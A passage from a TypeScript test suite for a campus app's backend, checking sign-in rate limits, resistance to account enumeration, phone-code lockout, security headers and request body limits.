    expect((await json('POST', '/wellness/user/rings', { ring_id: 'ring-a', value: 8, name: 'Water', unit: 'glasses', color_hex: '#0000ff' }, dev.access)).status).toBe(200);
    const r = await json(method, path.replace('{todo}', created.id).replace('{event}', ownEvent.id), body, dev.access);
    if (field === null) {
      expect(r.status).toBe(method === 'POST' && path === '/events' ? 201 : 200);
    } else {
      expect(r.status).toBe(400);
      // The answer names the field, nested ones by their path ("location.latitude"; a new account's profile field
      // inside "profile"); its message says what is wrong with it.
      const answer = (await r.json()) as { message: string; field?: string };
      expect(`.${answer.field}`.endsWith(`.${field}`)).toBe(true);
      expect(answer.message).toContain(field.split('.').at(-1));
    }
  });
});

// Sign-in limits ---------------------------------------------------------------------------------------------------

describe('sign-in limits', () => {
  it('refuses an account after its limit of password tries, with Retry-After, even the right password', async () => {
    for (let i = 0; i < signInLimits.perAccount; i++) expect((await emailLogin('ada.lovell@corvale.test', `guess-${i}`)).status).toBe(401);
    const refused = await emailLogin('ADA.lovell@corvale.test', 'Verified#2024');
    expect(refused.status).toBe(429);
    expect(Number(refused.headers.get('retry-after'))).toBeGreaterThan(0);
    // Another account from the same address is still heard.
    expect((await emailLogin('cyd.marsh@corvale.test', 'Expired#2024')).status).toBe(403);
  });

  it('refuses a campus id on the sign-on page after its limit of password tries', async () => {
    const { login_url } = (await (await json('POST', '/services/auth/login-url', { auth_type: 'corvale_oidc', redirect_uri: `${backend.origin}/oidc-auth` })).json()) as { login_url: string };
    const state = new URL(login_url).searchParams.get('state') ?? '';
    const attempt = (password: string) =>
      fetch(`${backend.origin}/sso/campus/login`, {
        method: 'POST',
        headers: { 'content-type': 'application/x-www-form-urlencoded' },
        body: new URLSearchParams({ state, campus_id: 'eli.park', password }).toString(),
        redirect: 'manual',
      });
    for (let i = 0; i < signInLimits.perAccount; i++) expect((await attempt(`guess-${i}`)).status).toBe(401);
    const refused = await attempt('Campus#2024');
    expect(refused.status).toBe(429);
    expect(refused.headers.get('content-type')).toMatch(/^text\/html/);
    expect(Number(refused.headers.get('retry-after'))).toBeGreaterThan(0);
    expect(await refused.text()).toContain('Too many sign-in attempts');
  });

  it('refuses an address after its limit of tries over many accounts', async () => {
    for (let i = 0; i < signInLimits.perAddress; i++) expect((await emailLogin(`nobody-${i}@corvale.test`, 'x')).status).toBe(401);
    expect((await emailLogin('ada.lovell@corvale.test', 'Verified#2024')).status).toBe(429);
    // Anonymous sign-ins are not sign-in attempts.
    expect((await json('POST', '/services/auth/login', { auth_type: 'anonymous' })).status).toBe(200);
  });

  it('limits the look-ups of whether an address has an account per address, with Retry-After, apart from the sign-ins', async () => {
    const canSignIn = (email: string) => json('POST', '/services/auth/account/can-sign-in', { auth_type: 'email', user_identifier: email });
    for (let i = 0; i < signInLimits.perAddress; i++) {
      const email = i % 2 ? 'ada.lovell@corvale.test' : `nobody-${i}@corvale.test`;
      const r = await canSignIn(email);
      expect([email, r.status, await r.json()]).toEqual([email, 200, i % 2 === 1]);
    }
    const refused = await canSignIn('cyd.marsh@corvale.test');
    expect(refused.status).toBe(429);
    expect(Number(refused.headers.get('retry-after'))).toBeGreaterThan(0);
    expect(await refused.json()).toMatchObject({ status: 'too-many-requests' });
    // Sign-ins from the address keep their own count; the test mode's reset forgets the look-ups.
    expect((await emailLogin('ada.lovell@corvale.test', 'Verified#2024')).status).toBe(200);
    await fetch(`${backend.origin}/__control/reset`, { method: 'POST' });
    expect((await canSignIn('cyd.marsh@corvale.test')).status).toBe(200);
  });

  it('answers a verification or password-reset request alike for every address, and an address link check only to a signed-in account', async () => {
    const answers = async (path: string) => {
      const seen = new Set<string>();
      for (const email of ['ada.lovell@corvale.test', 'ben.ortiz@corvale.test', 'cyd.marsh@corvale.test', 'nobody@corvale.test']) {
        const r = await json('POST', path, { auth_type: 'email', user_identifier: email, identifier: email });
        seen.add(`${r.status} ${await r.text()}`);
      }
      return [...seen];
    };
    for (const path of ['/services/auth/credential/forgot/initiate', '/services/auth/credential/send-verify']) {
      const seen = await answers(path);
      expect([path, seen.length, seen[0]?.startsWith('200 ')]).toEqual([path, 1, true]);
    }
    // A confirmation request renews an expired confirmation link, as it did.
    expect((await emailLogin('cyd.marsh@corvale.test', 'Expired#2024')).status).toBe(403);
    expect(await (await emailLogin('cyd.marsh@corvale.test', 'Expired#2024')).json()).toMatchObject({ status: 'unverified' });

    const canLink = (token?: string) => json('POST', '/services/auth/account/can-link', { auth_type: 'email', user_identifier: 'new.student@corvale.test' }, token);
    expect((await canLink()).status).toBe(401);
    expect((await canLink((await signIn.anonymous()).access)).status).toBe(401);
    const linked = await canLink((await signIn.dev()).access);
    expect([linked.status, await linked.json()]).toEqual([200, true]);
  });

  it('voids a phone code after five wrong tries', async () => {
    const phone = (code?: string) => json('POST', '/services/auth/login', { auth_type: 'twilio_phone', creds: { phone: '+12175550123', ...(code ? { code } : {}) } });
    expect((await phone()).status).toBe(200);
    for (let i = 0; i < 5; i++) expect((await phone(`00000${i}`)).status).toBe(401);
    expect((await phone('246810')).status).toBe(401);
    expect((await phone()).status).toBe(200);
    expect((await phone('246810')).status).toBe(200);
  });
});

// Headers and limits -----------------------------------------------------------------------------------------------

describe('headers and body limits', () => {
  let withApp: FastifyInstance;
  let origin: string;
  let appDir: string;
  beforeAll(async () => {
    appDir = mkdtempSync(join(tmpdir(), 'corvale-app-'));
    writeFileSync(join(appDir, 'index.html'), '<!doctype html><title>app</title>');
    withApp = await buildServer({ testMode: true, appDir });
    origin = await withApp.listen({ port: 0, host: '127.0.0.1' });
  });
  afterAll(async () => {
    await withApp.close();
    rmSync(appDir, { recursive: true, force: true });
  });

  it('serves the app page, and its deep links, under the app policy with nosniff and the referrer policy', async () => {
    for (const path of ['/', '/browse/athletics']) {
      const page = await fetch(`${origin}${path}`, { headers: { accept: 'text/html' } });
      expect(page.status).toBe(200);
      const policy = Object.fromEntries((page.headers.get('content-security-policy') ?? '').split(';').map((d) => d.trim().split(/\s+/)).map(([name, ...values]) => [name, values]));
      expect(policy).toMatchObject({
        'default-src': ["'self'"],
        'script-src': ["'self'", "'wasm-unsafe-eval'"],
        'worker-src': ["'self'"],
        'img-src': expect.arrayContaining(['*']),
        'frame-src': expect.arrayContaining(['http:', 'https:']),
        'connect-src': ["'self'"],
        'manifest-src': ["'self'"],
        'object-src': ["'none'"],
        'base-uri': ["'self'"],
        'frame-ancestors': ["'none'"],
      });
      expect(policy['script-src']).not.toContain("'unsafe-inline'");
      expect(page.headers.get('x-content-type-options')).toBe('nosniff');
      expect(page.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin');
    }
  });

  it.each([
    ['JSON sent as text', { 'content-type': 'text/plain' }, '{"auth_type":"anonymous"}', 415],
    ['JSON without a type', {}, '{"auth_type":"anonymous"}', 415],
    ['a form body on a JSON route', { 'content-type': 'application/x-www-form-urlencoded' }, 'auth_type=anonymous', 415],
    ['a text field over 64 KB', { 'content-type': 'application/json' }, JSON.stringify({ auth_type: 'anonymous', note: 'x'.repeat(64 * 1024 + 1) }), 413],
    ['a body over 1 MB', { 'content-type': 'application/json' }, JSON.stringify({ auth_type: 'anonymous', notes: Array.from({ length: 20 }, () => 'x'.repeat(60 * 1024)) }), 413],
    ['JSON with its type', { 'content-type': 'application/json; charset=utf-8' }, '{"auth_type":"anonymous"}', 200],
    ['JSON nested 5,000 deep', { 'content-type': 'application/json' }, `{"auth_type":"anonymous","x":${'['.repeat(5000)}${']'.repeat(5000)}}`, 400],
    ['JSON nested to the depth limit', { 'content-type': 'application/json' }, `{"auth_type":"anonymous","x":${'['.repeat(jsonDepthLimit - 1)}${']'.repeat(jsonDepthLimit - 1)}}`, 200],
  ])('answers %s as expected', async (_name, headers: Record<string, string>, body, status) => {
    const r = await fetch(`${backend.origin}/services/auth/login`, { method: 'POST', headers, body: new Blob([body]) });
    expect(r.status).toBe(status);
  });

  it('reads a multipart body only on the upload routes; every other route answers it 415', async () => {
    const { access } = await signIn.ada();
    const form = () => {
      const body = new FormData();
      body.append('title', 'Blitz Night');
      body.append('auth_type', 'anonymous');
      body.append('fileName', new Blob([new Uint8Array(png)], { type: 'image/png' }), 'a.png');
      return body;
    };
    const routes: [string, string, number][] = [
      ['POST', '/events', 415],
      ['POST', '/groups/groups', 415],
      ['POST', '/services/auth/login', 415],
      ['POST', '/services/auth/logout', 415],
      ['PUT', '/services/account/profile', 415],
      ['POST', '/wellness/user/todo_entries', 415],
      ['POST', '/content/image', 200],
      ['POST', '/content/profile_photo', 200],
    ];
    for (const [method, path, status] of routes) {
      const r = await fetch(`${backend.origin}${path}`, { method, headers: { authorization: `Bearer ${access}` }, body: form() });
      expect([method, path, r.status]).toEqual([method, path, status]);
      if (status === 415) expect(await r.json()).toMatchObject({ status: 'unsupported-media-type' });
    }
  });

  it('holds a GET body to the same rules', async () => {
    const { access } = await signIn.ada();
    const asText = await fetch(`${backend.origin}/polls/polls`, { method: 'POST', headers: { 'x-http-method-override': 'GET', 'content-type': 'text/plain', authorization: `Bearer ${access}` }, body: '{"pin":6850}' });
    expect(asText.status).toBe(415);
    expect((await getWithBody('/polls/polls', { pin: 6850 }, access)).status).toBe(200);
    // A GET body over the limit is answered before the routes, with the headers of every answer.
    const tooLarge = await getWithBody('/polls/polls', { pin: 6850, notes: 'x'.repeat(1024 * 1024) }, access);
    expect([tooLarge.status, tooLarge.headers.get('x-content-type-options'), tooLarge.headers.get('referrer-policy')]).toEqual([413, 'nosniff', 'strict-origin-when-cross-origin']);
  });
});
